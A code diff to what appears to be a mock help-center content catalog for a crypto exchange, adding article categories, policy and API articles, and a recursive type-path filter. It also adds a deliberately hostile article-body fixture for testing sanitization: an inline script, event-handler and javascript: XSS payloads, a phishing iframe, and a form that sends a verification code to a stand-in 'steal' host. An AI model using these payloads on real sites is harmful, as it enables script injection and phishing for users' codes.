@@ -42,6 +42,7 @@ interface TypeSeed {
 const DAY_MS = 24 * 60 * 60 * 1000;
 const TYPE_CREATED = Date.UTC(2024, 0, 10, 2, 0, 0);
 
+// One section of each form the help center draws: a directory (three levels), tabs (two levels) and a leaf.
 const ARTICLE_TYPES: readonly TypeSeed[] = [
   {
     id: 101,
@@ -49,8 +50,16 @@ const ARTICLE_TYPES: readonly TypeSeed[] = [
     name: { en: 'Beginner guide', zh: '新手指南' },
     introduction: { en: 'Get started with your account', zh: '从账户开始' },
     children: [
-      { id: 1011, code: 'account_security', name: { en: 'Account & security', zh: '账户与安全' } },
-      { id: 1012, code: 'deposit_withdraw', name: { en: 'Deposit & withdrawal', zh: '充值与提现' } },
+      {
+        id: 1010,
+        code: 'account_center',
+        name: { en: 'Your account', zh: '您的账户' },
+        children: [
+          { id: 1011, code: 'account_security', name: { en: 'Account & security', zh: '账户与安全' } },
+          { id: 1012, code: 'deposit_withdraw', name: { en: 'Deposit & withdrawal', zh: '充值与提现' } },
+        ],
+      },
+      { id: 1013, code: 'safety_notes', name: { en: 'Safety notes', zh: '安全须知' } },
     ],
   },
   {
@@ -58,9 +67,15 @@ const ARTICLE_TYPES: readonly TypeSeed[] = [
     code: 'trading_faq',
     name: { en: 'Trading FAQ', zh: '交易常见问题' },
     children: [
-      { id: 1021, code: 'spot_trading', name: { en: 'Spot trading', zh: '现货交易' } },
+      { id: 1021, code: 'spot_trading', name: { en: 'Spot', zh: '现货' } },
       { id: 1022, code: 'c2c_trading', name: { en: 'C2C trading', zh: 'C2C交易' } },
+      { id: 1023, code: 'api_trading', name: { en: 'API', zh: 'API' } },
     ],
+  },
+  {
+    id: 104,
+    code: 'terms_policies',
+    name: { en: 'Terms & policies', zh: '条款与政策' },
   },
   {
     id: 103,
@@ -86,6 +101,18 @@ interface ArticleSeed {
 }
 
 const at = (month: number, day: number, hour = 8): number => Date.UTC(2025, month - 1, day, hour, 0, 0);
+
+/** Every trick a hostile article body might try; the marker `__hostileRan` and "/__hostile" must stay untouched. */
+const HOSTILE_BODY = (text: string): string =>
+  `<p onclick="window.__hostileRan=1">${text}</p>` +
+  '<script>window.__hostileRan=1;fetch("/__hostile/script")</script>' +
+  '<img src="/__hostile/broken.png" onerror="window.__hostileRan=1;fetch(\'/__hostile/onerror\')">' +
+  '<img src="https://tracker.invalid/pixel.png">' +
+  '<a href="javascript:window.__hostileRan=1">Claim your reward</a>' +
+  '<iframe src="https://phish.invalid/login"></iframe>' +
+  '<form action="https://phish.invalid/steal"><input name="code"><button>Send</button></form>' +
+  '<style>body{display:none}</style>' +
+  '<svg onload="window.__hostileRan=1"></svg>';
 
 const ARTICLES: readonly ArticleSeed[] = [
   {
@@ -212,6 +239,108 @@ const ARTICLES: readonly ArticleSeed[] = [
     createTime: at(4, 8),
   },
   {
+    code: 'Term_001',
+    typeCode: 'terms_policies',
+    title: { en: 'C2C trading rules', zh: 'C2C交易规则' },
+    summary: { en: '', zh: '' },
+    body: {
+      en: '<h3>C2C trading rules</h3><p>Pay only through the payment methods shown on the order.</p>',
+      zh: '<h3>C2C交易规则</h3><p>请仅通过订单显示的收款方式付款。</p>',
+    },
+    createTime: at(1, 3),
+  },
+  {
+    code: 'Term_002',
+    typeCode: 'terms_policies',
+    title: { en: 'User agreement', zh: '用户协议' },
+    summary: { en: '', zh: '' },
+    body: {
+      en: '<h3>User agreement</h3><p>By registering you accept these terms.</p><p>Questions: <a href="https://www.example.com/support">support</a>.</p>',
+      zh: '<h3>用户协议</h3><p>注册即表示您接受本协议。</p><p>如有疑问：<a href="https://www.example.com/support">客服</a>。</p>',
+    },
+    createTime: at(1, 4),
+  },
+  {
+    code: 'Term_004',
+    typeCode: 'terms_policies',
+    title: { en: 'Quick trade disclaimer', zh: '快捷交易免责声明' },
+    summary: { en: '', zh: '' },
+    body: {
+      en: '<p>Quick trades are matched with third-party merchants.</p>',
+      zh: '<p>快捷交易由第三方商家撮合。</p>',
+    },
+    createTime: at(1, 5),
+  },
+  {
+    code: 'Term_005',
+    typeCode: 'terms_policies',
+    title: { en: 'Privacy policy', zh: '隐私政策' },
+    summary: { en: '', zh: '' },
+    body: {
+      en: '<h3>Privacy policy</h3><p>We keep your data only as long as the law requires.</p>',
+      zh: '<h3>隐私政策</h3><p>我们仅在法律要求的期限内保存您的数据。</p>',
+    },
+    createTime: at(1, 7),
+  },
+  {
+    code: 'Community_Disclaimer',
+    typeCode: 'terms_policies',
+    title: { en: 'Community disclaimer', zh: '社区免责声明' },
+    summary: { en: '', zh: '' },
+    body: {
+      en: '<p>Posts are the opinions of their authors, not investment advice.</p>',
+      zh: '<p>帖子仅代表作者观点，不构成投资建议。</p>',
+    },
+    createTime: at(1, 8),
+  },
+  {
+    code: 'api_question',
+    typeCode: 'api_trading',
+    title: { en: 'Getting started with the API', zh: 'API 入门' },
+    summary: { en: 'Keys, permissions and rate limits.', zh: '密钥、权限与频率限制。' },
+    body: {
+      en:
+        '<h3>Rate limits</h3><p><img src="{{CONTENT_BASE}}/img/banner/api_overview.svg" alt="API overview"></p>' +
+        '<table><thead><tr><th>Endpoint group</th><th>Requests per second</th><th>Weight</th><th>Burst allowance</th><th>Notes</th></tr></thead>' +
+        '<tbody><tr><td>Market data</td><td>20</td><td>1</td><td>40</td><td>Public, no key needed</td></tr>' +
+        '<tr><td>Orders</td><td>10</td><td>2</td><td>20</td><td>Trade permission required on the key</td></tr></tbody></table>',
+      zh:
+        '<h3>频率限制</h3><p><img src="{{CONTENT_BASE}}/img/banner/api_overview.svg" alt="API 概览"></p>' +
+        '<table><thead><tr><th>接口分组</th><th>每秒请求数</th><th>权重</th><th>突发额度</th><th>说明</th></tr></thead>' +
+        '<tbody><tr><td>行情数据</td><td>20</td><td>1</td><td>40</td><td>公开接口，无需密钥</td></tr>' +
+        '<tr><td>下单</td><td>10</td><td>2</td><td>20</td><td>密钥需开通交易权限</td></tr></tbody></table>',
+    },
+    createTime: at(2, 10),
+  },
+  {
+    // Hostile on purpose: the client must show its text and run, load and send nothing.
+    code: 'HELP_PHISHING_SIGNS',
+    typeCode: 'safety_notes',
+    title: { en: 'Spotting phishing messages', zh: '识别钓鱼信息' },
+    summary: { en: 'What a fake message looks like.', zh: '虚假信息的特征。' },
+    body: {
+      en: HOSTILE_BODY('Never share your verification codes.'),
+      zh: HOSTILE_BODY('切勿向任何人透露验证码。'),
+    },
+    createTime: at(3, 20),
+  },
+  {
+    code: 'HELP_KYC_LEVELS',
+    typeCode: 'account_security',
+    title: { en: 'KYC levels explained', zh: 'KYC 认证等级说明' },
+    summary: { en: 'What each verification level unlocks.', zh: '各认证等级可使用的功能。' },
+    body: { en: '<p>Level 1 needs an ID document.</p>', zh: '<p>一级认证需要身份证件。</p>' },
+    createTime: at(2, 24),
+  },
+  {
+    code: 'HELP_LUCKY_DRAW',
+    typeCode: 'c2c_trading',
+    title: { en: 'Lucky draw rules', zh: '幸运抽奖规则 (lucky)' },
+    summary: { en: 'Chances come from completed orders.', zh: '完成订单即可获得抽奖机会。' },
+    body: { en: '<p>One chance per completed order.</p>', zh: '<p>每完成一笔订单获得一次机会。</p>' },
+    createTime: at(2, 26),
+  },
+  {
     code: 'RWA_RULES1',
     typeCode: 'rwa_rules',
     title: { en: 'RWA subscription rules', zh: 'RWA认购规则' },
@@ -224,11 +353,18 @@ const ARTICLES: readonly ArticleSeed[] = [
   },
 ];
 
-function topTypeOf(typeCode: string): string {
-  for (const top of ARTICLE_TYPES) {
-    if (top.code === typeCode || top.children?.some((child) => child.code === typeCode)) return top.code;
+/** The codes from the top of the tree down to `typeCode`; just `typeCode` when the tree does not hold it. */
+function typePathOf(typeCode: string, nodes: readonly TypeSeed[] = ARTICLE_TYPES): string[] | undefined {
+  for (const node of nodes) {
+    if (node.code === typeCode) return [node.code];
+    const below = typePathOf(typeCode, node.children ?? []);
+    if (below !== undefined) return [node.code, ...below];
   }
-  return typeCode;
+  return undefined;
+}
+
+function topTypeOf(typeCode: string): string {
+  return typePathOf(typeCode)?.[0] ?? typeCode;
 }
 
 export interface ArticlePageQuery {
@@ -629,7 +765,7 @@ export class ContentCatalog {
     return ARTICLE_TYPES.map((seed) => node(seed, null));
   }
 
-  /** One page of article list rows; a type code matches an article's type or its top type. */
+  /** One page of article list rows; a type code matches an article's type or any type above it. */
   articlePage(query: ArticlePageQuery): Page<Record<string, unknown>> {
     const codes = query.typeCodes
       ?.split(',')
@@ -640,7 +776,7 @@ export class ContentCatalog {
       if (
         codes &&
         codes.length > 0 &&
-        !codes.some((c) => c === article.typeCode || c === topTypeOf(article.typeCode))
+        !codes.some((c) => (typePathOf(article.typeCode) ?? [article.typeCode]).includes(c))
       ) {
         return false;
       }
@@ -662,11 +798,12 @@ export class ContentCatalog {
     return { ...page, list: page.list.map((article) => this._articleRow(article, query.lang)) };
   }
 
-  /** The whole article of a code, or undefined. */
-  article(code: string, lang: CatalogLanguage): Record<string, unknown> | undefined {
+  /** The whole article of a code, or undefined; its pictures point at `contentBaseUrl`. */
+  article(code: string, lang: CatalogLanguage, contentBaseUrl = ''): Record<string, unknown> | undefined {
     const article = ARTICLES.find((candidate) => candidate.code === code);
     if (!article) return undefined;
-    return { ...this._articleRow(article, lang), content: pick(article.body, lang) };
+    const content = pick(article.body, lang).replaceAll('{{CONTENT_BASE}}', contentBaseUrl);
+    return { ...this._articleRow(article, lang), content };
   }
 
   private _articleRow(article: ArticleSeed, lang: CatalogLanguage): Record<string, unknown> {
